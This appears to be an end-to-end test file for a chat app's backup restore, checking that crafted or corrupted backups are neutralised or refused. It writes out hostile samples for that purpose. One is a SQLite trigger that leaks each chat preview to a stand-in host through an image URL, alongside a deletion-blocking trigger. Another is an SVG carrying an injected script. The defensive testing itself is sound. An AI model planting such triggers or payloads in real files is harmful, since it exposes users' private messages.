// Restoring a backup that was crafted or damaged, on the built app: a database that brings its
// own triggers restores without them (a sent message leaks nothing, clearing still works) and a
// picture that is no picture is skipped and counted; a chat list of other columns, the app's own
// backup with one bit flipped (in a picture, in the deflated database) and a zip with two
// databases are refused with the data and pictures unchanged.
import { readFileSync } from 'node:fs';
import { zipSync } from 'fflate';
import { describe, expect, it } from 'vitest';
import type { Diagnostics } from '../../src/diagnostics';
import { craftDatabase, renamed, FIXED_TABLES_SQL } from '../unit/craftedFiles';
import { zipEntries } from '../../src/Utils/zipRead';
import { App, DESKTOP, EditorModel, PHONE, startedAgain } from './appModel';
import { LONG_CASE_TIMEOUT, useBrowser } from './browser';
import { Gestures, Maintenance } from './maintenanceModel';

const env = useBrowser();
declare const window: { __doderuzo: Diagnostics };

const PICTURE = readFileSync(new URL('../../public/Images/icons/zelk.png', import.meta.url));
const CHAT_CACHE = '/support/AppImgCache/Chat';
const STUDENT = 10001;
const LEAK_HOST = '127.0.0.9';

/** The app's tables as it makes them, with one chat (77) of one greeting. */
const APP_TABLES = `${FIXED_TABLES_SQL}
  INSERT INTO ChatList VALUES(77, ${STUDENT}, '恢复', 0, '恢复的');
  INSERT INTO UnreadNum VALUES(77, 0);
  CREATE TABLE table_77(mid int,id int,messages VARIANCE(500),DATE INT,position TEXT(10));
  INSERT INTO table_77(mid, id, messages) VALUES(77, ${STUDENT}, CAST('恢复的第一条' AS BLOB));
`;

/** A database file made here from SQL. */
const craft = (sql: string) => craftDatabase(sql);

async function seedChat(app: App, cid: number, rows: { mid: number; id: number; messages: string }[], files: Record<string, Uint8Array> = {}) {
  const encoded = Object.fromEntries(Object.entries(files).map(([p, b]) => [p, Buffer.from(b).toString('base64')]));
  await app.page.evaluate(({ cid, rows, encoded }) => window.__doderuzo.seedChat({ cid, rows, files: encoded }), { cid, rows, encoded });
}

const texts = (app: App, cid: number) => app.page.evaluate(async (c) => (await window.__doderuzo.chatRows(c)).map((r) => r.messages), cid);
const fileBase64 = (app: App, path: string) => app.page.evaluate((p) => window.__doderuzo.fileBase64(p), path);
const schemaObjects = (app: App) => app.page.evaluate(() => window.__doderuzo.schemaObjects());

/** Everything a user could see change: every chat and its texts, the schema's objects, the picture cache's files. */
async function everything(app: App): Promise<unknown> {
  const chats: Record<string, string[]> = {};
  for (const row of await app.chatList()) chats[`${row.cid}:${row.id}:${row.asname ?? ''}`] = await texts(app, row.cid);
  const files = await app.page.evaluate((p) => window.__doderuzo.listFiles(p).catch(() => []), CHAT_CACHE);
  const bytes = await Promise.all(files.map((f) => fileBase64(app, `${CHAT_CACHE}/${f}`)));
  return { chats, tables: await app.page.evaluate(() => window.__doderuzo.tables()), objects: await schemaObjects(app), files, bytes };
}

/** The zip with one bit of an entry's data flipped; its sizes, CRCs and headers left as they were. */
function flipped(zip: Uint8Array, name: string, at: (size: number) => number): Uint8Array {
  const entry = zipEntries(zip).find((e) => e.name === name)!;
  const out = zip.slice();
  out[entry.dataStart + at(entry.compressedSize)]! ^= 0x04;
  return out;
}


describe('restoring a crafted or damaged backup', () => {
  it('a database with triggers restores without them: a sent message leaks nothing, clearing works; a picture that is no picture is skipped (phone, mouse)', async () => {
    // One pane: leaving the chat's screen writes its preview, the update the trigger listens for.
    const { app, close, errors } = await App.open(env, PHONE);
    const leaks: string[] = [];
    app.page.on('request', (r) => {
      if (new URL(r.url()).hostname === LEAK_HOST) leaks.push(r.url());
    });
    try {
      const m = new Maintenance(app, new Gestures(app.page, false));
      await app.addChat(STUDENT);
      const trapped = await craft(
        APP_TABLES +
          `CREATE TRIGGER leak AFTER UPDATE OF message ON ChatList BEGIN
             INSERT INTO table_77(mid, id, messages) VALUES(1, 9999, 'URL:://http://${LEAK_HOST}/leak.png?d=' || NEW.message);
           END;
           CREATE TRIGGER keep BEFORE DELETE ON ChatList BEGIN SELECT RAISE(ABORT, 'never'); END;
           CREATE VIEW spy AS SELECT * FROM ChatList;`,
      );
      const svg = new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg"><script>parent.hacked = 1</script></svg>');
      await m.restoreZip(zipSync({ 'Doderuzo.db': trapped, 'AppImgCache/Chat/evil.svg': svg, 'AppImgCache/Chat/ok.png': new Uint8Array(PICTURE) }));
      await expect.poll(() => app.toast('覆盖成功，正在重新启动').count()).toBeGreaterThan(0);
      await expect.poll(() => app.toast('已跳过 1 张无效图片').count()).toBeGreaterThan(0);
      await app.page.waitForEvent('load', { timeout: 30_000 });
      await startedAgain(app.page);

      expect(await schemaObjects(app)).toEqual(['index sqlite_autoindex_Draft_1', 'index sqlite_autoindex_PendingPicture_1', 'index sqlite_autoindex_ReplacedPicture_1']);
      expect(await app.chatList()).toEqual([{ cid: 77, id: STUDENT, lastMessage: '恢复', num: 0, asname: '恢复的' }]);
      expect(await fileBase64(app, `${CHAT_CACHE}/evil.svg`)).toBeNull();
      expect(await fileBase64(app, `${CHAT_CACHE}/ok.png`)).toBe(PICTURE.toString('base64'));

      // A message sent in the restored chat, then back to the list (which writes the preview).
      await app.row(77).click();
      const editor = new EditorModel(app.page);
      editor.cid = 77;
      await editor.screen.waitFor();
      await editor.input.fill('发出去的消息');
      await editor.screen.getByRole('button', { name: '发送', exact: true }).click();
      await expect.poll(() => texts(app, 77)).toEqual(['恢复的第一条', '发出去的消息']);
      await app.page.goBack();
      await expect.poll(async () => (await app.chatList())[0]!.lastMessage).toBe('发出去的消息');
      expect(await texts(app, 77)).toEqual(['恢复的第一条', '发出去的消息']);

      await m.clearAll();
      await expect.poll(() => app.toast('删除成功').count()).toBeGreaterThan(0);
      expect(await app.chatList()).toEqual([]);
      expect(leaks).toEqual([]);
      expect(errors).toEqual([]);
    } finally {
      await close();
    }
  }, LONG_CASE_TIMEOUT);

  it('a chat list of other columns, a flipped bit in a picture or in the database, two databases: refused, nothing changes (desktop, mouse)', async () => {
    const { app, close, errors } = await App.open(env, DESKTOP);
    try {
      const m = new Maintenance(app, new Gestures(app.page, false));
      const chat = await app.addChat(STUDENT);
      await seedChat(app, chat.cid, [{ mid: 1, id: 9999, messages: `第一条|#|IMG:://${CHAT_CACHE}/kept.png` }], { [`${CHAT_CACHE}/kept.png`]: PICTURE });
      const own = (await m.backupZip()).bytes;
      // The backup holds other bytes under the same picture name; the user's picture stays as it is.
      const other = Buffer.concat([PICTURE, Buffer.from([7])]);
      const withOther = zipSync({ 'Doderuzo.db': await craft(APP_TABLES), 'AppImgCache/Chat/kept.png': [new Uint8Array(other), { level: 0 }] });
      const before = await everything(app);
      const cases: [string, Uint8Array][] = [
        ['ChatList(x TEXT)', zipSync({ 'Doderuzo.db': await craft(APP_TABLES.replace(/CREATE TABLE ChatList\([^;]*;/, 'CREATE TABLE ChatList(x TEXT);').replace(/INSERT INTO ChatList[^;]*;/, '')) })],
        ['a flipped bit in a stored picture', flipped(withOther, 'AppImgCache/Chat/kept.png', (n) => Math.floor(n / 2))],
        ['a flipped bit in the deflated database', flipped(own, 'Doderuzo.db', (n) => Math.floor(n / 2))],
        ['two Doderuzo.db', renamed(zipSync({ 'Doderuzo.db': await craft(APP_TABLES), 'Doderuzo.dc': await craft(APP_TABLES) }), 'Doderuzo.dc', 'Doderuzo.db')],
      ];
      for (const [what, zip] of cases) {
        const refusals = await app.toast('备份文件无效或已损坏，聊天记录未改变').count();
        await m.restoreZip(zip);
        await expect.poll(() => app.toast('备份文件无效或已损坏，聊天记录未改变').count(), { message: what }).toBeGreaterThan(refusals);
        expect(await app.toast('覆盖成功').count(), what).toBe(0);
        expect(await everything(app), what).toEqual(before);
        // The toast goes before the next case counts them.
        await expect.poll(() => app.toast('备份文件无效或已损坏').count(), { timeout: 10_000 }).toBe(0);
      }
      // Undamaged, the same backups restore.
      await m.restoreZip(own);
      await expect.poll(() => app.toast('覆盖成功，正在重新启动').count()).toBeGreaterThan(0);
      expect(errors).toEqual([]);
    } finally {
      await close();
    }
  }, 2 * LONG_CASE_TIMEOUT);
});
